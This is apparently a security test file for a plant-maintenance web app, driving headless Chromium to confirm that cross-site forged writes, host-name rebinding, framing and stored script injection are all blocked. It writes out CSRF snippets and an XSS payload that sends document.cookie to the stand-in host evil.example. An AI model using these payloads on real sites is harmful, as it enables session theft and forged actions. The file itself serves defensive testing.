// The plant on a plant network, reached over plain HTTP under a host name, in Debian's Chromium
// (headless, driven over the DevTools protocol by playwright-core): pages of other sites (a
// foreign one, and a sibling host of the plant) that make the browser write, open texts stored
// with markup in them, or frame the front end get nowhere, a name rebound to the plant's address
// gets nothing, and the front end itself works under the name. What a case stored or not is read
// back through the server's own commands.
//
// Chromium sends Sec-Fetch-Site only to https and loopback hosts, so a page opened as 127.0.0.1
// would tell the server more than one on a plant network does: the names below are mapped to the
// loopback address by the browser's resolver instead.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer, request as httpRequest } from 'node:http';
import { chromium } from 'playwright-core';
import { startPlant } from './plant.js';

const PLANT = 'zentavo.plant.test';  // the plant's server, listed in its [http] hosts
const SIBLING = 'other.plant.test';  // another host of the plant network, listed as well
const FOREIGN = 'evil.example';      // any other site, not listed
// Generous bounds for a loaded machine; they only stop a test that would otherwise hang.
const WAIT = 60000;

let plant;
let browser;
let sites;
let plantUrl;

// Pages of the other sites: one loopback server that answers for every name mapped to it, with
// the page put up for a path (404 for any other), recording every request it gets.
function startSites() {
  const pages = new Map();
  const seen = [];
  const server = createServer((req, res) => {
    seen.push({ host: req.headers.host, method: req.method, url: req.url });
    const page = pages.get(req.url);
    res.writeHead(page === undefined ? 404 : 200, { 'Content-Type': 'text/html; charset=utf-8' });
    res.end(page ?? '');
  });
  return new Promise((ok, fail) => {
    server.once('error', fail);
    server.listen(0, '127.0.0.1', () => {
      const { port } = server.address();
      ok({
        seen,
        // Puts up `html` at `path` and answers its address on `host`.
        put(host, path, html) {
          pages.set(path, html);
          return `http://${host}:${port}${path}`;
        },
        url: (host, path) => `http://${host}:${port}${path}`,
        stop: () => new Promise((r) => server.close(r)),
      });
    });
  });
}

// The mobile application's way in: a plain HTTP client that sends no Origin, Referer or
// Sec-Fetch-* header, to the plant's address, from a phone of its own (another address than the
// browser's).
const DEVICE_ADDRESS = '127.0.0.5';
function device(path) {
  return new Promise((ok, fail) => {
    const req = httpRequest(`${plant.url}${path}`, { localAddress: DEVICE_ADDRESS }, (res) => {
      let text = '';
      res.setEncoding('utf8');
      res.on('data', (d) => { text += d; });
      res.on('end', () => ok({ status: res.statusCode, headers: res.headers, text }));
    });
    req.on('error', fail);
    req.end();
  });
}

const command = (name, args) => `/x/${name}?${encodeURIComponent(JSON.stringify(args))}`;
// A new failure on machine 4, reported by user 1.
const newEvent = (title) => command('ev_command', { q0: 0, q10: 1, q11: 0, q12: 0, q17: 4, q20: title, q21: 'Wpis z testu sieci zakładowej' });

// How many current events carry `title`, as the server lists them.
async function stored(title) {
  const { status, text } = await device(command('get_crr_ev', {}));
  assert.equal(status, 200);
  return JSON.parse(text).filter((r) => r.r20 === title).length;
}

// The request for `url` (or the first whose address passes the test `url`) once the browser is
// done with it: answered, or dropped (an image's answer that is no image is dropped after it
// arrived, so the server has answered it all the same).
function settled(page, url) {
  const wanted = typeof url === 'function' ? url : (u) => u === url;
  return new Promise((ok) => {
    const done = (r) => { if (wanted(r.url())) ok(r); };
    page.on('requestfinished', done);
    page.on('requestfailed', done);
  });
}

// Counts a write the server turned away and proves that it was only the refusal: the same write
// sent by the device is stored.
async function refusedButStoredFromDevice(title) {
  assert.equal(await stored(title), 0, `${title}: stored from the browser`);
  const { status } = await device(newEvent(title));
  assert.equal(status, 200);
  assert.equal(await stored(title), 1);
}

before(async () => {
  plant = await startPlant({ settings: { http: { hosts: `${PLANT}, ${SIBLING}` } } });
  plantUrl = `http://${PLANT}:${plant.port}`;
  sites = await startSites();
  browser = await chromium.launch({
    executablePath: process.env.ZEN_CHROMIUM || '/usr/bin/chromium',
    headless: true,
    args: ['--headless', '--no-sandbox', '--disable-gpu', '--disable-quic', '--no-first-run',
      '--disable-background-networking', '--disable-component-update', '--disable-sync',
      `--host-resolver-rules=MAP ${PLANT} 127.0.0.1, MAP ${SIBLING} 127.0.0.1, MAP ${FOREIGN} 127.0.0.1`],
  });
  // User 1 logs in from the device, so that its own writes pass [mobile] require_login.
  const login = await device(command('zel_login_a', { token: Buffer.from('1234').toString('base64') }));
  assert.equal(JSON.parse(login.text).id, 1);
});

after(async () => {
  await browser?.close();
  await sites?.stop();
  await plant?.stop();
});

// A page that records console errors, page errors and dialogs, and every request it makes.
async function openPage() {
  const context = await browser.newContext({ locale: 'pl-PL' });
  context.setDefaultTimeout(WAIT);
  const page = await context.newPage();
  page.requests = [];
  page.dialogs = [];
  page.errors = [];
  page.on('request', (r) => page.requests.push(r.url()));
  page.on('dialog', (d) => { page.dialogs.push(d.message()); d.dismiss(); });
  page.on('pageerror', (error) => page.errors.push(error.message));
  page.on('console', (msg) => { if (msg.type() === 'error') page.errors.push(msg.text()); });
  return page;
}

describe('the plant on a plant network', () => {
  test('a write that another site\'s page makes the browser send is refused and stores nothing', async () => {
    const submit = '<script>document.forms[0].submit()</script>';
    for (const [how, site, markup] of [
      ['an image', FOREIGN, (t) => `<img src="${t}">`],
      ['an image', SIBLING, (t) => `<img src="${t}">`],
      ['a form sent by itself', FOREIGN, (t) => `<form method="post" action="${t}"></form>${submit}`],
      ['a form sent by itself', SIBLING, (t) => `<form method="post" action="${t}"></form>${submit}`],
      // Without a Referer the browser still names the page's origin, as "null".
      ['a form sent without a referrer', FOREIGN,
        (t) => `<meta name="referrer" content="no-referrer"><form method="post" action="${t}"></form>${submit}`],
      ['a POST by a script', FOREIGN, (t) => `<script>fetch('${t}', { method: 'POST', mode: 'no-cors' })</script>`],
      ['a POST by a script without a referrer', SIBLING, (t) => `<script>fetch('${t}', { method: 'POST', mode: 'no-cors', referrerPolicy: 'no-referrer' })</script>`],
    ]) {
      const title = `Podrzucone: ${how} z ${site}`;
      const target = `${plantUrl}${newEvent(title)}`;
      const page = await openPage();
      const sent = settled(page, target);
      await page.goto(sites.put(site, `/write-${site}-${how.replaceAll(/\W/g, '-')}`, markup(target)), { waitUntil: 'commit' });
      const answer = await (await sent).response();
      if (answer) assert.equal(answer.status(), 403, `${how} from ${site}`);
      await page.context().close();
      await refusedButStoredFromDevice(title);
    }
  });

  // Over plain HTTP under the plant's name the browser sends no Sec-Fetch-Site; a script's POST
  // still names its origin and page. A write without the session token is refused even from the
  // front end's own page, so that a user's rights hold whatever he types into its console.
  test('the front end\'s own page writes only with its session, under the plant\'s name', async () => {
    const page = await openPage();
    await page.goto(`${plantUrl}/`);
    await page.locator('input[name=secret]').fill('1234');
    await page.getByRole('button', { name: 'Zaloguj' }).click();
    await page.locator('#event-list').waitFor();
    const title = 'Z konsoli własnej strony';
    const sent = await page.evaluate(async (target) => {
      const { token } = JSON.parse(sessionStorage.getItem('zentavo.user'));
      const send = (headers) => fetch(target, { method: 'POST', headers }).then((r) => r.status);
      return [await send({}), await send({ Authorization: `Bearer ${token}` })];
    }, newEvent(title));
    assert.deepEqual(sent, [403, 200], 'without the token, then with it');
    assert.equal(await stored(title), 1);
    await page.context().close();
  });

  test('under a name that is not the plant\'s the plant answers nothing', async () => {
    // A name rebound to the plant's address makes its pages the plant's origin: the plant must not
    // answer them. A listed name of the plant network is answered.
    const page = await openPage();
    for (const [host, status] of [[FOREIGN, 403], [SIBLING, 200]]) {
      for (const path of ['/', command('get_crr_ev', {})]) {
        const url = `http://${host}:${plant.port}${path}`;
        const sent = settled(page, url);
        await page.goto(url).catch(() => {});  // a 403 without a body ends as an error page
        const answer = await (await sent).response();
        assert.equal(answer.status(), status, `${host}: ${path}`);
      }
    }
    await page.context().close();
  });

  // A GET that leaves out its Referer (an image, a navigation, a script that reads no answer)
  // carries no Origin either, and over plain HTTP no Sec-Fetch-Site: by its headers the server
  // cannot tell it from the device. With [mobile] require_login it still needs a mobile login of
  // its acting user from the browser's own address, and the front end's login is no such login.
  // (Without require_login such a write goes through on plain HTTP; TLS in front closes it, as
  // browsers then send Sec-Fetch-Site.)
  test('a write sent by a foreign page that hides where it comes from is refused after a front-end login', async () => {
    const front = await openPage();
    await front.goto(`${plantUrl}/`);
    await front.locator('input[name=secret]').fill('1234');
    await front.getByRole('button', { name: 'Zaloguj' }).click();
    await front.locator('#event-list').waitFor();
    const attempts = [
      ['an image without a referrer', (t) => `<img referrerpolicy="no-referrer" src="${t}">`],
      ['a navigation without a referrer', (t) => `<meta name="referrer" content="no-referrer"><script>location.href = '${t}'</script>`],
      ['a script\'s GET without a referrer', (t) => `<script>fetch('${t}', { mode: 'no-cors', referrerPolicy: 'no-referrer' })</script>`],
    ];
    const stores = [];
    for (const [how, markup] of attempts) {
      const title = `Podrzucone: ${how.replaceAll("'", '')} z ${FOREIGN}`;
      const target = `${plantUrl}${newEvent(title)}`;
      const page = await front.context().newPage();
      const sent = settled(page, target);
      await page.goto(sites.put(FOREIGN, `/hidden-${how.replaceAll(/\W/g, '-')}`, markup(target)), { waitUntil: 'commit' });
      await sent;
      await page.close();
      stores.push([how, await stored(title)]);
    }
    await front.context().close();
    assert.deepEqual(stores, attempts.map(([how]) => [how, 0]));
  });

  test('markup stored in a text runs nowhere when a foreign page opens the answer that holds it', async () => {
    // Stored as anyone with a device could. No double quotes: the JSON text escapes them, and the
    // markup must stay whole in the answer.
    const leak = `<img src=x onerror=fetch('${sites.url(FOREIGN, '/leak?')}'+document.cookie)>`;
    const dialog = '<img src=y onerror=alert(document.domain)>';
    for (const title of [leak, dialog]) assert.equal((await device(newEvent(title))).status, 200);
    const list = command('get_crr_ev', {});
    const answer = await device(list);
    for (const title of [leak, dialog]) {
      assert.ok(answer.text.includes(title), `the answer holds ${title} as it was stored`);
    }
    const leaksSince = (n) => sites.seen.slice(n).filter((r) => r.url.startsWith('/leak'));

    // The answer's text as a page of a site that adds none of the plant's headers: the markup runs.
    let from = sites.seen.length;
    const copy = await openPage();
    const copied = sites.put(FOREIGN, '/copy-of-the-list', answer.text);
    await Promise.all([copy.waitForEvent('dialog'), settled(copy, (u) => u.startsWith(sites.url(FOREIGN, '/leak?'))),
      copy.goto(copied)]);
    assert.equal(leaksSince(from).length, 1);
    await copy.context().close();
    from = sites.seen.length;

    // A foreign page sends the browser to the plant's own answer, where cookies of the plant would
    // be at hand.
    const page = await openPage();
    await page.context().addCookies([{ name: 'zentavo', value: 'sekret', url: plantUrl }]);
    const target = `${plantUrl}${list}`;
    const blocked = page.waitForEvent('console', (m) => m.text().startsWith('Blocked script execution'));
    const answered = page.waitForResponse(target);
    await page.goto(sites.put(FOREIGN, '/to-the-list', `<script>location.href = '${target}'</script>`));
    const response = await answered;
    await page.waitForURL(target);  // the answer was taken as the page, its load event passed
    await blocked;
    assert.equal(response.status(), 200);
    const headers = response.headers();
    assert.equal(headers['x-content-type-options'], 'nosniff');
    assert.equal(headers['content-security-policy'], "default-src 'none'; frame-ancestors 'none'; sandbox");
    assert.equal(headers['referrer-policy'], 'same-origin');
    assert.equal(await page.locator('img[onerror]').count(), 2);  // the markup is there, inert
    assert.deepEqual(page.dialogs, []);
    assert.deepEqual(page.requests.filter((u) => u.includes('/leak')), []);
    assert.deepEqual(leaksSince(from), []);
    await page.context().close();
  });

  test('no other site\'s page shows the plant in a frame', async () => {
    for (const [what, path, headers] of [
      ['the front end', '/', { 'x-frame-options': 'DENY', 'content-security-policy': /frame-ancestors 'none'/ }],
      ['the overview fragment', command('get_asset_pmrm', { q3: 1 }), { 'content-security-policy': /frame-ancestors 'none'/ }],
    ]) {
      const page = await openPage();
      const src = `${plantUrl}${path}`;
      const sent = settled(page, src);
      await page.goto(sites.put(FOREIGN, `/frame-${what.replaceAll(/\W/g, '-')}`,
        `<iframe src="${src}" onload="document.title = 'framed'"></iframe>`));
      await page.waitForFunction(() => document.title === 'framed');
      const answer = await (await sent).response();
      assert.equal(answer.status(), 200, what);
      for (const [name, value] of Object.entries(headers)) {
        if (value instanceof RegExp) assert.match(answer.headers()[name], value, `${what}: ${name}`);
        else assert.equal(answer.headers()[name], value, `${what}: ${name}`);
      }
      const frame = page.frames().find((f) => f !== page.mainFrame());
      assert.equal(await frame.evaluate(() => location.href), 'chrome-error://chromewebdata/', what);
      assert.equal(await frame.locator('input[name=secret]').count(), 0, what);
      await page.context().close();
    }
  });

  test('the front end works under the plant\'s host name', async () => {
    const page = await openPage();
    const logins = [];
    page.on('response', (r) => { if (/^\/x\/(zel_login_a|web_login)$/.test(new URL(r.url()).pathname)) logins.push(r); });
    await page.goto(`${plantUrl}/`);
    await page.locator('input[name=secret]').fill('1234');
    await page.getByRole('button', { name: 'Zaloguj' }).click();
    await page.locator('#user-name').filter({ hasText: 'Kowalski Jan' }).waitFor();
    const items = page.locator('#event-list > li');
    await items.first().waitFor();
    const current = JSON.parse((await device(command('get_crr_ev', {}))).text);
    assert.equal(await items.count(), current.length);
    assert.equal(logins.length, 1);
    const login = await logins[0].json();

    // A failure reported through the screens is stored, under the name as under the address.
    const title = 'Zgłoszone przez nazwę hosta';
    await page.getByRole('link', { name: 'Zgłoś' }).first().click();
    await page.locator('input[name=machine]').fill('EDM-01');
    await page.locator('#machine-picked').filter({ hasText: 'Wybrano: [EDM-01] Drążarka elektroerozyjna ED-400' }).waitFor();
    await page.locator('input[name=title]').fill(title);
    await page.locator('textarea[name=description]').fill('Zgłoszenie z przeglądarki');
    const written = page.waitForRequest((r) => new URL(r.url()).pathname === '/x/ev_report');
    await page.getByRole('button', { name: 'Zgłoś', exact: true }).click();
    await page.locator('#event-list > li').filter({ hasText: title }).waitFor();
    assert.equal(await stored(title), 1);
    const request = await written;
    assert.equal(request.method(), 'POST');
    // With a session the write carries it, which no foreign page can make the browser add.
    if (login.token) assert.equal((await request.allHeaders()).authorization, `Bearer ${login.token}`);
    assert.deepEqual(page.dialogs, []);
    assert.deepEqual(page.errors, []);
    assert.deepEqual(page.requests.filter((u) => !u.startsWith(`${plantUrl}/`)), []);
    await page.context().close();
  });
});
